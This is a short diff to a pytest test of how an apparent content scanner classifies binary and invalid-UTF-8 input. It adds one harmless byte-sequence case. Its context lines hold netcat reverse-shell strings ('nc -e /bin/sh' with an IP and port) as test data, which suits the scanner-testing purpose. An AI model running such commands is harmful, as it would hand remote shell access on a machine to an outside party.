@@ -283,6 +283,7 @@ def test_other_mappings_and_keywords():
 
 @pytest.mark.parametrize("data, status", [
     (b"\x7fELF\x00\x00binary nc -e /bin/sh", "binary"),
+    (b"\n\x00" + bytes(range(1, 256)) * 4, "binary"),
     (b"\xff\xfe invalid UTF-8 \xc3 then nc -e /bin/sh 203.0.113.4 4444\n", "scanned"),
 ])
 def test_binary_and_invalid_utf8(data, status):
